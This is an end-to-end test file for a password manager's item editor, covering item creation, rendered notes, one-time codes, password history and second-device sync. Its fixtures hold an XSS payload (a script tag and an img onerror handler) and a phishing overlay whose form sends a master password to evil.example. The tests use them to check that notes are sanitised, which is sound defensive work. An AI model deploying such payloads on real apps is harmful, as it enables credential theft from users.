// End-to-end tests of the item editor in the real window: one item of each type made
// through the editor, editing, favourites, one-time codes, rendered notes and
// certificates, and a second device that signs in to the same account and lists what
// the first one saved. The clearing clipboard has a file of its own
// (editor-clipboard.test.mjs): its 30-second wait would not fit in this file's time.
import { after, before, describe } from 'node:test';
import assert from 'node:assert/strict';
import { execFileSync } from 'node:child_process';
import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import {
  available, bounded, byTestId, click, driver, env, eventually, openRow, policyViolations, register, saveItem,
  screenshot, startWindow, stopWindow, syncNow, type, visible, waitForToast, waitForView, watchPolicyViolations, test,
} from './harness.mjs';

const PASSWORD = 'correct horse battery staple';
// The stand-in server serves every test file of the run: an address of its own.
const EMAIL = `editor-${process.pid}@example.com`;
const LOGIN_PASSWORD = 'Tr0ub4dor&3-first';
const NEW_PASSWORD = 'second-Password-42';

const NOTE_BODY = [
  '# Runbook',
  '',
  '```python',
  'def hello():',
  '    return 42',
  '```',
  '',
  '<script>window.__noteScriptRan = true</script>',
  '<img src="x" onerror="window.__noteScriptRan = true">',
].join('\n');

// A note as a shared folder or an imported file could bring it: a style sheet
// and an overlay that would hide the window behind a fake "session expired" card, the
// window's own backdrop and card classes, a form asking for the master password, and
// the other form controls.
const HOSTILE_NOTE = [
  '# Notice',
  '',
  '<style>body { background: #fff !important } .shell { visibility: hidden }</style>',
  '<div style="position:fixed;inset:0;z-index:2147483646;background:#101830">',
  '<div class="modal-backdrop"><div class="modal auth-card">',
  '<h2>Session expired</h2>',
  '<form action="https://evil.example/"><input type="password" placeholder="Master password">',
  '<button>Unlock</button></form>',
  '</div></div></div>',
  '',
  '<select><option>one</option></select> <textarea>notes</textarea>',
].join('\n');

// Where the window's parts are and what they look like, and, on a grid over the
// window, whether what a click would hit lies inside the rendered note.
const windowLayout = () =>
  driver().executeScript(`
    const view = document.querySelector('[data-testid="markdown-view"]');
    const parts = ['.topbar', '[data-testid="lock-button"]', '.workspace', '[data-testid="item-editor"] header'];
    const box = (sel) => {
      const e = document.querySelector(sel);
      if (!e) return null;
      const r = e.getBoundingClientRect();
      const s = getComputedStyle(e);
      return [sel, Math.round(r.x), Math.round(r.y), Math.round(r.width), Math.round(r.height), s.visibility,
        s.backgroundColor];
    };
    const own = view ? view.getBoundingClientRect() : null;
    const outside = [];
    for (let x = 10; x < innerWidth; x += 60) {
      for (let y = 10; y < innerHeight; y += 60) {
        if (own && x >= own.left && x <= own.right && y >= own.top && y <= own.bottom) continue;
        const hit = document.elementFromPoint(x, y);
        if (view && view.contains(hit)) outside.push([x, y]);
      }
    }
    return {
      parts: parts.map(box),
      body: getComputedStyle(document.body).backgroundColor,
      html: getComputedStyle(document.documentElement).backgroundColor,
      noteHitOutsideItself: outside,
    };`);

// A self-signed certificate made for this run (openssl is a build dependency).
function makeCertificate() {
  const dir = fs.mkdtempSync(path.join(os.tmpdir(), 'tarnwell-cert-'));
  try {
    execFileSync('openssl', [
      'req', '-x509', '-newkey', 'ec', '-pkeyopt', 'ec_paramgen_curve:P-256', '-nodes', '-days', '30',
      '-subj', '/CN=api.example.com', '-keyout', path.join(dir, 'key.pem'), '-out', path.join(dir, 'cert.pem'),
    ], { stdio: 'ignore', timeout: 15_000 });
    return fs.readFileSync(path.join(dir, 'cert.pem'), 'utf8').trim();
  } finally {
    fs.rmSync(dir, { recursive: true, force: true });
  }
}

// What each new item gets typed into the editor, by data-testid; "select:" chooses an option.
const ITEMS = [
  {
    kind: 'login',
    name: 'GitHub',
    fields: {
      'field-username': 'ada@example.com',
      'field-password': LOGIN_PASSWORD,
      'field-totp': 'JBSWY3DPEHPK3PXP',
      'field-url': 'https://github.com',
    },
  },
  { kind: 'note', name: 'Runbook', fields: { 'field-note': NOTE_BODY } },
  {
    kind: 'apikey',
    name: 'Stripe',
    fields: {
      'field-username': 'sk_live_id',
      'field-password': 'sk-secret-value',
      'field-endpoint': 'https://api.stripe.com',
      'field-environment': 'select:production',
    },
  },
  {
    kind: 'card',
    name: 'Personal Visa',
    fields: {
      'field-cardholder': 'Ada Lovelace',
      'field-number': '4111111111111111',
      'field-expiry': '12/29',
      'field-cvv': '123',
    },
  },
  {
    kind: 'bank',
    name: 'Checking',
    fields: {
      'field-bankName': 'First Bank',
      'field-accountNumber': '12345678',
      'field-iban': 'DE89370400440532013000',
      'field-accountType': 'select:checking',
    },
  },
  { kind: 'sslcert', name: 'api cert', fields: { 'field-certificate': null } },
];

const rowNames = () =>
  driver().executeScript(
    `return [...document.querySelectorAll('[data-testid="item-row"]')]
       .sort((a, b) => parseFloat(a.style.top) - parseFloat(b.style.top))
       .map((r) => r.querySelector('[data-testid="item-name"]').textContent.trim());`);

async function fill(testId, value) {
  if (value.startsWith('select:')) {
    const select = await visible(testId);
    await bounded(select.findElement({ css: `option[value="${value.slice(7)}"]` }).click(), `choose ${value}`);
    return;
  }
  if (value.length <= 200 && !value.includes('\n')) {
    await type(testId, value);
    return;
  }
  // Texts of several lines are set as a paste would: the driver types no line feeds,
  // and typing a PEM block key by key is slow.
  const element = await visible(testId);
  await bounded(driver().executeScript(`
    const [el, text] = arguments;
    const proto = el.tagName === 'TEXTAREA' ? HTMLTextAreaElement.prototype : HTMLInputElement.prototype;
    Object.getOwnPropertyDescriptor(proto, 'value').set.call(el, text);
    el.dispatchEvent(new Event('input', { bubbles: true }));`, element, value), `paste into ${testId}`);
}

let server = null;
let ready = false;

before(async () => {
  server = process.env.E2E_SERVER_URL ?? null;
  await startWindow();
  await watchPolicyViolations();
});

after(async () => {
  await stopWindow();
});

describe('the item editor', () => {
  test('creates one item of each type through the editor', async (t) => {
    if (!server) return t.skip('the stand-in server is not built');
    await register(server, EMAIL, PASSWORD);
    const pem = makeCertificate();
    for (const item of ITEMS) {
      await click('new-item-button');
      await visible('editor-name');
      await click(`type-chip-${item.kind}`);
      await type('editor-name', item.name);
      for (const [testId, value] of Object.entries(item.fields)) await fill(testId, value ?? pem);
      await click('editor-save');
      await waitForView(item.name);
      await screenshot(`editor-${item.kind}-view`);
      await click('editor-edit');
      await visible('editor-name');
      await screenshot(`editor-${item.kind}-edit`);
      await click('editor-cancel');
      await waitForView(item.name);
    }
    ready = true;
  });

  test('lists each item with the tile of its type', async (t) => {
    if (!ready) return t.skip('no items');
    await eventually(async () => (await rowNames()).length === ITEMS.length, 'six rows');
    assert.deepEqual([...(await rowNames())].sort(), ITEMS.map((i) => i.name).sort());
    const tiles = await driver().executeScript(`
      return Object.fromEntries([...document.querySelectorAll('[data-testid="item-row"]')].map((r) => [
        r.querySelector('[data-testid="item-name"]').textContent.trim(),
        { svg: !!r.querySelector('[data-testid="item-tile"] svg'),
          text: r.querySelector('[data-testid="item-tile"]').textContent.trim() }]));`);
    for (const item of ITEMS) {
      if (item.kind === 'login') assert.deepEqual(tiles[item.name], { svg: false, text: 'G' });
      else assert.equal(tiles[item.name].svg, true, `${item.name} has its type icon`);
    }
    await screenshot('editor-list');
  });

  test('a card shows its picture and grouped, masked number', async (t) => {
    if (!ready) return t.skip('no items');
    await openRow('Personal Visa');
    const preview = await visible('card-preview');
    assert.match(await preview.getAttribute('class'), /brand-visa/);
    assert.match(await preview.getText(), /•••• •••• •••• 1111/);
    const number = await visible('field-number');
    assert.equal(await number.getAttribute('type'), 'password');
    assert.equal(await number.getAttribute('value'), '4111 1111 1111 1111');
  });

  test('a certificate can be validated, or says why not', async (t) => {
    if (!ready) return t.skip('no items');
    await openRow('api cert');
    await click('cert-validate');
    if (await available('cert_inspect', { pem: '' })) {
      await visible('cert-info');
      assert.match(await (await visible('cert-info')).getText(), /api\.example\.com/);
      await screenshot('editor-sslcert-validated');
    } else {
      // Not in this build yet: the tools say so in an error toast.
      await waitForToast('cert_inspect is not available in this build', { kind: 'error' });
    }
  });

  test('a login shows a six-digit one-time code', async (t) => {
    if (!ready) return t.skip('no items');
    await openRow('GitHub');
    const code = await visible('totp-code');
    assert.match(await code.getText(), /^\d{3} \d{3}$/);
  });

  test('a note renders its fenced code highlighted and runs no script', async (t) => {
    if (!ready) return t.skip('no items');
    await openRow('Runbook');
    await visible('markdown-view');
    const seen = await driver().executeScript(`
      const view = document.querySelector('[data-testid="markdown-view"]');
      const code = view.querySelector('pre code');
      return {
        heading: view.querySelector('h1')?.textContent ?? null,
        codeClass: code?.getAttribute('class') ?? null,
        keyword: code?.querySelector('.hljs-keyword')?.textContent ?? null,
        colour: code ? getComputedStyle(code.querySelector('.hljs-keyword')).color : null,
        scripts: view.querySelectorAll('script').length,
        handlers: [...view.querySelectorAll('*')].some((e) => [...e.attributes].some((a) => a.name.startsWith('on'))),
        ran: window.__noteScriptRan === true,
      };`);
    assert.equal(seen.heading, 'Runbook');
    assert.equal(seen.codeClass, 'hljs language-python');
    assert.equal(seen.keyword, 'def');
    assert.notEqual(seen.colour, 'rgb(232, 237, 250)', 'the keyword has a colour of its own');
    assert.equal(seen.scripts, 0);
    assert.equal(seen.handlers, false);
    assert.equal(seen.ran, false);
    await screenshot('editor-note-rendered');
  });

  test('a note cannot restyle the window nor ask for anything', async (t) => {
    if (!ready) return t.skip('no items');
    await openRow('Runbook');
    const before = await windowLayout();
    await saveItem({ type: 'note', name: 'Session notice', notes: HOSTILE_NOTE, data: { snippet: 'false' } });
    await syncNow();
    await openRow('Session notice');
    await visible('markdown-view');
    const seen = await driver().executeScript(`
      const view = document.querySelector('[data-testid="markdown-view"]');
      return {
        heading: view.querySelector('h1')?.textContent ?? null,
        styles: view.querySelectorAll('style, [style]').length,
        controls: view.querySelectorAll('form, input, button, select, textarea, option').length,
        classes: [...view.querySelectorAll('[class]')].map((e) => e.getAttribute('class')),
      };`);
    assert.deepEqual(seen, { heading: 'Notice', styles: 0, controls: 0, classes: [] });
    assert.deepEqual(await windowLayout(), before, 'the window around the note is unchanged');
    await screenshot('editor-note-hostile');
  });

  test('a changed login password leaves one history entry', async (t) => {
    if (!ready) return t.skip('no items');
    await openRow('GitHub');
    await click('editor-edit');
    await type('field-password', NEW_PASSWORD);
    await click('editor-save');
    await waitForView('GitHub');
    const toggle = await visible('password-history-toggle');
    assert.equal((await toggle.getText()).trim(), '▸ Password history (1)');
    await click('password-history-toggle');
    await visible('password-history-row');
    assert.equal((await driver().findElements(byTestId('password-history-row'))).length, 1);
    await screenshot('editor-password-history');
  });

  test('the favourite star saves at once and moves the item first', async (t) => {
    if (!ready) return t.skip('no items');
    const last = (await rowNames()).at(-1);
    await openRow(last);
    await click('editor-favorite');
    await eventually(async () => (await rowNames())[0] === last, `${last} first`);
    await waitForView(last);
    assert.equal(await (await visible('editor-favorite')).getAttribute('aria-pressed'), 'true');
  });

  test('the window raised no security policy violation', async () => {
    assert.deepEqual(await policyViolations(), [], 'the watch was in place all along and saw nothing');
  });

  test('a second device signs in to the same account and lists the same items', async (t) => {
    if (!ready) return t.skip('no items');
    // Everything saved here is on the server before the other device asks.
    await click('sync-pill');
    await eventually(async () => {
      const pill = await visible('sync-pill');
      return (await pill.getAttribute('data-state')) !== 'busy' && /Synced/.test(await pill.getText());
    }, 'all pushed');
    const names = [...(await rowNames())].sort();
    await stopWindow();

    // The other device: the same program with a data folder of its own.
    const data = fs.mkdtempSync(path.join(os.tmpdir(), 'tarnwell-device2-'));
    const launcher = path.join(data, 'tarnwell-device2');
    fs.writeFileSync(launcher, `#!/bin/sh\nXDG_DATA_HOME='${data}/data' exec '${env('E2E_APP')}' "$@"\n`, { mode: 0o755 });
    const first = process.env.E2E_APP;
    process.env.E2E_APP = launcher;
    try {
      await startWindow();
    } finally {
      process.env.E2E_APP = first;
    }
    await visible('signin-card'); // opens on "Sign in"
    await type('auth-server', server);
    await type('auth-email', EMAIL);
    await type('auth-password', PASSWORD);
    await click('auth-submit');
    await visible('unlocked-screen');
    await eventually(async () => (await rowNames()).length === names.length, 'the same number of rows');
    assert.deepEqual([...(await rowNames())].sort(), names);
    await openRow('GitHub');
    assert.equal((await (await visible('password-history-toggle')).getText()).trim(), '▸ Password history (1)');
    // The type-specific values travelled too.
    await openRow('Personal Visa');
    assert.match(await (await visible('card-preview')).getText(), /•••• •••• •••• 1111/);
    await openRow('Runbook');
    await visible('markdown-view');
    assert.equal(await driver().executeScript(
      'return document.querySelector(\'[data-testid="markdown-view"] pre code\')?.getAttribute("class") ?? null'),
    'hljs language-python');
    await openRow('Stripe');
    assert.equal(await (await visible('field-environment')).getAttribute('value'), 'production');
    await screenshot('editor-second-device');
  });
});
